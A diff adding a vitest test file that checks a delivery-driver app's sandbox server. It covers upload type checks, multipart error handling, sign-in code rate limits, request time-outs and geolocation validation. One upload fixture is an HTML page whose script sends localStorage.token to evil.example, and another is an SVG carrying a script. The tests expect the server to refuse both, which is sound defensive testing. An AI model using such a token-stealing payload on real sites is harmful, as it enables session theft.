@@ -1,0 +1,280 @@
+import { mkdtempSync } from 'node:fs';
+import { connect } from 'node:net';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import { tinyJpeg, tinyPng } from './png';
+import { WRONG_SIGN_INS_PER_WINDOW, WRONG_TRIES_PER_CODE } from './routes/auth';
+import { buildSandbox, type Sandbox, type SandboxOptions } from './server';
+import { idCheckTrip } from './seed/id-check-drivers';
+import { idScanSeedDrivers, microblinkOrder } from './seed/id-scan-drivers';
+import type { StoredUpload } from './uploads';
+
+// What the sandbox refuses, and that the calls the app makes keep their answers beside it.
+
+let sandbox: Sandbox;
+let origin: string;
+
+async function startSandbox(options: Partial<SandboxOptions> = {}): Promise<void> {
+  sandbox = buildSandbox({ dbFile: join(mkdtempSync(join(tmpdir(), 'sandbox-bad-')), 'db.sqlite'), announce: () => undefined, ...options });
+  origin = await sandbox.app.listen({ host: '127.0.0.1', port: 0 });
+}
+/** A fresh sandbox, listening, for each test of the block. */
+const beforeEachStart = (options: Partial<SandboxOptions> = {}) => beforeEach(() => startSandbox(options));
+afterEach(async () => {
+  vi.useRealTimers();
+  await sandbox.app.close();
+});
+
+const tokenOf = async (driverId: number) => (await sandbox.app.inject({ method: 'POST', url: '/__sandbox/sessions', payload: { driverId } })).json().token as string;
+const uploadsOf = async (driverId: number) => (await sandbox.app.inject({ method: 'GET', url: `/__sandbox/uploads?driverId=${driverId}` })).json().uploads as StoredUpload[];
+
+const ID_DRIVER = idScanSeedDrivers.routes.id;
+const ID_ORDER = 'ord-bad-id';
+
+/** The two upload paths whose files are served back, each with a driver who may use it. */
+const UPLOAD_ROUTES = [
+  { name: 'an evidence image', driverId: 1001, path: '/orders/ord-5b21e4/image', field: 'delivered_package_photo' },
+  { name: 'an ID photo', driverId: ID_DRIVER, path: `/orders/${ID_ORDER}/idverification/photo`, field: 'id_photo' },
+];
+
+async function upload(route: (typeof UPLOAD_ROUTES)[number], bytes: Uint8Array, declaredType: string, headers: Record<string, string> = {}): Promise<Response> {
+  if (route.driverId === ID_DRIVER) await sandbox.app.inject({ method: 'PUT', url: '/__sandbox/trip', payload: { driverId: ID_DRIVER, trip: idCheckTrip([microblinkOrder(ID_ORDER)]) } });
+  const form = new FormData();
+  form.append(route.field, new Blob([new Uint8Array(bytes)], { type: declaredType }), 'photo');
+  return fetch(`${origin}/api/v4${route.path}`, { method: 'POST', headers: { authorization: `Bearer ${await tokenOf(route.driverId)}`, ...headers }, body: form });
+}
+
+const text = (value: string) => new TextEncoder().encode(value);
+
+describe('uploads', () => {
+  const notImages: Array<[string, Uint8Array, string]> = [
+    ['an HTML page that reads the token', text('<html><script>fetch("//evil.example/?" + localStorage.token)</script></html>'), 'image/png'],
+    ['an SVG with a script', text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), 'image/svg+xml'],
+    ['a GIF', text('GIF89a\x01\x00\x01\x00'), 'image/gif'],
+    ['the first bytes of a PNG only', Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), 'image/png'],
+    ['an empty file', new Uint8Array(0), 'image/jpeg'],
+  ];
+
+  describe.each(UPLOAD_ROUTES)('of $name', (route) => {
+    beforeEachStart();
+
+    it.each(notImages)('refuse %s with a 415 and keep nothing', async (_case, bytes, declaredType) => {
+      const reply = await upload(route, bytes, declaredType);
+      expect(reply.status).toBe(415);
+      expect(((await reply.json()) as { message: string }).message).toContain('not a PNG or JPEG image');
+      expect(await uploadsOf(route.driverId)).toEqual([]);
+    });
+
+    it.each([
+      ['a PNG declared as HTML', tinyPng('photo'), 'text/html', 'image/png'],
+      ['a JPEG declared as anything', tinyJpeg('photo'), 'application/octet-stream', 'image/jpeg'],
+    ])('keep %s as the image its bytes are, and serve it as one that runs nothing', async (_case, bytes, declaredType, type) => {
+      expect((await upload(route, bytes, declaredType)).status).toBe(200);
+      const [kept] = await uploadsOf(route.driverId);
+      expect(kept).toMatchObject({ mimeType: type, size: bytes.length });
+      const served = await fetch(kept.url);
+      expect(served.status).toBe(200);
+      expect(Object.fromEntries(['content-type', 'x-content-type-options', 'content-disposition', 'content-security-policy'].map((name) => [name, served.headers.get(name)]))).toEqual({
+        'content-type': type,
+        'x-content-type-options': 'nosniff',
+        'content-disposition': 'inline',
+        'content-security-policy': "default-src 'none'; sandbox",
+      });
+      expect(Buffer.from(await served.arrayBuffer()).equals(bytes)).toBe(true);
+    });
+  });
+});
+
+describe('multipart bodies', () => {
+  beforeEachStart();
+
+  it.each([
+    ['the code request, without a session', 'POST', '/api/v4/auth/passwordless', false],
+    ['an upload', 'POST', '/api/v4/orders/ord-5b21e4/image', true],
+    ['a position', 'POST', '/api/v4/geolocation', true],
+    ['a test-only path', 'PUT', '/__sandbox/trip', false],
+  ] as const)('without a boundary are a 400 with a message on %s, and the sandbox stays up', async (_case, method, url, signedIn) => {
+    const headers = { 'content-type': 'multipart/form-data', ...(signedIn ? { authorization: `Bearer ${await tokenOf(1001)}` } : {}) };
+    const reply = await sandbox.app.inject({ method, url, headers, payload: '--x\r\ncontent-disposition: form-data; name="a"\r\n\r\n1\r\n--x--\r\n' });
+    expect([reply.statusCode, reply.json().message]).toEqual([400, 'A multipart/form-data body needs a "boundary" in its Content-Type']);
+    expect((await sandbox.app.inject({ method: 'GET', url: '/api/v4/health' })).statusCode).toBe(200);
+  });
+
+  it('cut short in the middle of a file are a 400, not a crash', async () => {
+    const headers = { 'content-type': 'multipart/form-data; boundary=x', authorization: `Bearer ${await tokenOf(1001)}` };
+    const payload = '--x\r\ncontent-disposition: form-data; name="signature"; filename="s.png"\r\ncontent-type: image/png\r\n\r\n\x89PNG';
+    const reply = await sandbox.app.inject({ method: 'POST', url: '/api/v4/orders/ord-5b21e4/image', headers, payload });
+    expect([reply.statusCode, reply.json().message]).toEqual([400, 'The multipart/form-data body cannot be read']);
+    expect(await uploadsOf(1001)).toEqual([]);
+  });
+});
+
+describe('sign-in codes', () => {
+  beforeEachStart();
+
+  const requestCode = (identifier: Record<string, string>) => sandbox.app.inject({ method: 'POST', url: '/api/v4/auth/passwordless', payload: identifier });
+  const signIn = (identifier: Record<string, string>, code: string) => sandbox.app.inject({ method: 'POST', url: '/api/v4/auth/session', payload: { ...identifier, code } });
+  const liveCode = async (key: string) => {
+    const reply = await sandbox.app.inject({ method: 'GET', url: `/__sandbox/codes?key=${encodeURIComponent(key)}` });
+    return reply.statusCode === 200 ? (reply.json().code as string) : undefined;
+  };
+  const wrongFor = (code: string) => (code === '000000' ? '111111' : '000000');
+  /** A fresh code for the identifier, then `count` wrong ones; the statuses they were answered. */
+  async function wrongTries(identifier: Record<string, string>, key: string, count: number): Promise<number[]> {
+    expect((await requestCode(identifier)).statusCode).toBe(200);
+    const code = (await liveCode(key)) as string;
+    const statuses: number[] = [];
+    for (let index = 0; index < count; index += 1) statuses.push((await signIn(identifier, wrongFor(code))).statusCode);
+    return statuses;
+  }
+
+  const PHONE = { phone_number: '+15551230001' };
+
+  it(`end a code after ${WRONG_TRIES_PER_CODE} wrong tries: the right one is refused then, and a fresh code signs in`, async () => {
+    await requestCode(PHONE);
+    const code = (await liveCode(PHONE.phone_number)) as string;
+    for (let index = 1; index < WRONG_TRIES_PER_CODE; index += 1) expect((await signIn(PHONE, wrongFor(code))).statusCode).toBe(400);
+    expect(await liveCode(PHONE.phone_number)).toBe(code);
+    expect((await signIn(PHONE, wrongFor(code))).statusCode).toBe(400);
+    expect(await liveCode(PHONE.phone_number)).toBeUndefined();
+    expect((await signIn(PHONE, code)).statusCode).toBe(400);
+
+    await requestCode(PHONE);
+    expect((await signIn(PHONE, (await liveCode(PHONE.phone_number)) as string)).statusCode).toBe(200);
+  });
+
+  it.each([
+    ['a phone number', PHONE, PHONE.phone_number],
+    ['an e-mail address, whatever its case', { email: 'Jordan.Mail@Example.com' }, 'jordan.mail@example.com'],
+  ])(`after ${WRONG_SIGN_INS_PER_WINDOW} wrong codes within ten minutes make %s wait: a 429 "rate-limit-reached" with the wait, for the right code and a code request too`, async (_case, identifier, key) => {
+    vi.useFakeTimers({ toFake: ['Date'] });
+    vi.setSystemTime(new Date('2026-03-02T09:00:00Z'));
+    // Over three codes, the last still live when the limit is reached.
+    const statuses = [...(await wrongTries(identifier, key, 3)), ...(await wrongTries(identifier, key, WRONG_TRIES_PER_CODE)), ...(await wrongTries(identifier, key, WRONG_SIGN_INS_PER_WINDOW - WRONG_TRIES_PER_CODE - 3))];
+    expect(statuses).toEqual([...Array(WRONG_SIGN_INS_PER_WINDOW - 1).fill(400), 429]);
+    const code = (await liveCode(key)) as string;
+
+    vi.setSystemTime(new Date('2026-03-02T09:04:00Z'));
+    const refusedCode = await requestCode(identifier);
+    expect([refusedCode.statusCode, refusedCode.json().error, refusedCode.json().retry_after, refusedCode.headers['retry-after']]).toEqual([429, 'rate-limit-reached', 360, '360']);
+    expect((await signIn(identifier, code)).statusCode).toBe(429);
+    // Another driver is not held up.
+    expect((await requestCode({ phone_number: '+15551230101' })).statusCode).toBe(200);
+
+    vi.setSystemTime(new Date('2026-03-02T09:10:01Z'));
+    expect((await requestCode(identifier)).statusCode).toBe(200);
+    expect((await signIn(identifier, (await liveCode(key)) as string)).statusCode).toBe(200);
+  });
+
+  it('count the wrong tries afresh after the right code', async () => {
+    const before = [...(await wrongTries(PHONE, PHONE.phone_number, WRONG_TRIES_PER_CODE)), ...(await wrongTries(PHONE, PHONE.phone_number, WRONG_SIGN_INS_PER_WINDOW - WRONG_TRIES_PER_CODE - 1))];
+    expect((await signIn(PHONE, (await liveCode(PHONE.phone_number)) as string)).statusCode).toBe(200);
+    const after = [...(await wrongTries(PHONE, PHONE.phone_number, WRONG_TRIES_PER_CODE)), ...(await wrongTries(PHONE, PHONE.phone_number, WRONG_SIGN_INS_PER_WINDOW - WRONG_TRIES_PER_CODE - 1))];
+    expect([...before, ...after].every((status) => status === 400)).toBe(true);
+  });
+});
+
+describe('the addresses of uploads', () => {
+  const ANY_HOST = { origin: 'https://evil.example' };
+
+  it.each([
+    ['the configured public address', 'http://127.0.0.1:5173'],
+    ['the address the sandbox listens on, when none is configured', undefined],
+  ])('are built on %s, whatever "Origin" the request names', async (_case, publicOrigin) => {
+    await startSandbox({ publicOrigin });
+    const base = publicOrigin ?? origin;
+    const reply = await upload(UPLOAD_ROUTES[0], tinyJpeg('bag'), 'image/jpeg', ANY_HOST);
+    const { sasUrl } = (await reply.json()) as { sasUrl: string };
+    expect(sasUrl).toMatch(new RegExp(`^${base.replace(/[.]/g, '\\.')}/__sandbox/uploads/[\\w-]{16,}$`));
+    const trip = (await sandbox.app.inject({ method: 'GET', url: '/api/v4/trips/v2', headers: { authorization: `Bearer ${await tokenOf(1001)}` } })).json();
+    const order = (trip.bins as Array<{ orders: Array<Record<string, unknown>> }>).flatMap((bin) => bin.orders).find((entry) => entry.id === 'ord-5b21e4');
+    expect([order?.non_contact_bag_photo, (await uploadsOf(1001))[0].url]).toEqual([sasUrl, sasUrl]);
+    const link = await fetch(`${origin}/api/v4/driver-payout/login_links`, { method: 'POST', headers: { authorization: `Bearer ${await tokenOf(1001)}`, ...ANY_HOST } });
+    expect(((await link.json()) as { url: string }).url).toBe(`${base}/__sandbox/provider/login_links`);
+  });
+});
+
+/** What a raw connection hears after sending `text` (and nothing more), until the sandbox closes it or `waitMs` pass. */
+function rawExchange(text: string, waitMs: number): Promise<{ heard: string; closed: boolean }> {
+  const { port } = new URL(origin);
+  return new Promise((resolve) => {
+    const socket = connect(Number(port), '127.0.0.1', () => socket.write(text));
+    let heard = '';
+    const timer = setTimeout(() => {
+      socket.destroy();
+      resolve({ heard, closed: false });
+    }, waitMs);
+    socket.on('data', (chunk) => (heard += chunk.toString('latin1')));
+    socket.on('error', () => undefined);
+    socket.on('close', () => {
+      clearTimeout(timer);
+      resolve({ heard, closed: true });
+    });
+  });
+}
+
+describe('requests that do not arrive', () => {
+  beforeEachStart({ requestTimeouts: { headersMs: 300, requestMs: 600 } });
+
+  it.each([
+    ['a body that never comes', 'POST /api/v4/orders/ord-5b21e4/notes HTTP/1.1\r\nHost: sandbox\r\nContent-Type: application/json\r\nContent-Length: 100\r\n\r\n{"note":'],
+    ['headers that never end', 'GET /api/v4/health HTTP/1.1\r\nHost: sandbox\r\n'],
+  ])('end with a 408 and a closed connection: %s', async (_case, text) => {
+    const { heard, closed } = await rawExchange(text, 5_000);
+    expect([heard.split('\r\n')[0], closed]).toEqual(['HTTP/1.1 408 Request Timeout', true]);
+  });
+
+  it('leave a reply the tests hold back on purpose to run its time, past the request time-out', async () => {
+    await sandbox.app.inject({ method: 'POST', url: '/__sandbox/faults', payload: { path: '/health', delayMs: 1_200 } });
+    const reply = await fetch(`${origin}/api/v4/health`);
+    expect(reply.status).toBe(200);
+  });
+
+  it.each([
+    ['no token', ''],
+    ['an unknown token', 'Authorization: Bearer at-unknown\r\n'],
+  ])('an upload of 24 MB with %s is refused with a 401 before its body is sent, and logged without it', async (_case, authorization) => {
+    const head = `POST /api/v4/orders/ord-5b21e4/image HTTP/1.1\r\nHost: sandbox\r\n${authorization}Content-Type: multipart/form-data; boundary=x\r\nContent-Length: ${24 * 1024 * 1024}\r\n\r\n`;
+    const { heard } = await rawExchange(head, 250);
+    expect(heard.split('\r\n')[0]).toBe('HTTP/1.1 401 Unauthorized');
+    expect(heard).toContain('"message":"Unauthenticated"');
+    const logged = (await sandbox.app.inject({ method: 'GET', url: '/__sandbox/requests?path=/orders/ord-5b21e4/image' })).json().requests as Array<{ body: unknown }>;
+    expect(logged.map((entry) => entry.body)).toEqual([null]);
+  });
+
+  it('an upload with a session is still taken whole', async () => {
+    expect((await upload(UPLOAD_ROUTES[0], tinyPng('signature'), 'image/png')).status).toBe(200);
+  });
+});
+
+describe('positions', () => {
+  beforeEachStart();
+
+  const post = async (payload: string) =>
+    sandbox.app.inject({ method: 'POST', url: '/api/v4/geolocation', headers: { authorization: `Bearer ${await tokenOf(1120)}`, 'content-type': 'application/json' }, payload });
+  const recorded = async () => (await sandbox.app.inject({ method: 'GET', url: '/__sandbox/location/requests?driverId=1120&kind=geolocation' })).json() as unknown[];
+
+  it.each([
+    ['{"location":"x"}'],
+    ['[null]'],
+    ['"here"'],
+    ['{"latitude":"40.7","longitude":-73.9}'],
+    ['{"latitude":40.7}'],
+    ['{"latitude":90.5,"longitude":0}'],
+    ['{"latitude":0,"longitude":-180.1}'],
+    ['{"latitude":1e400,"longitude":0}'],
+    ['{"latitude":null,"longitude":null}'],
+  ])('refuse %s with a 400 and record nothing', async (payload) => {
+    const reply = await post(payload);
+    expect(reply.statusCode).toBe(400);
+    expect(await recorded()).toEqual([]);
+  });
+
+  it('take what the app posts, to the edges of the globe, and record each', async () => {
+    const appPosition = { latitude: 40.7163, longitude: -73.9645, timestamp: '2026-03-02T09:00:00Z', location_id: 12, odometer: 0, metadata: { accuracy: 5, isMoving: false } };
+    const positions = [appPosition, { latitude: -90, longitude: 180 }, { latitude: 90, longitude: -180 }];
+    for (const position of positions) expect((await post(JSON.stringify(position))).statusCode).toBe(201);
+    expect(await recorded()).toEqual(positions);
+  });
+});
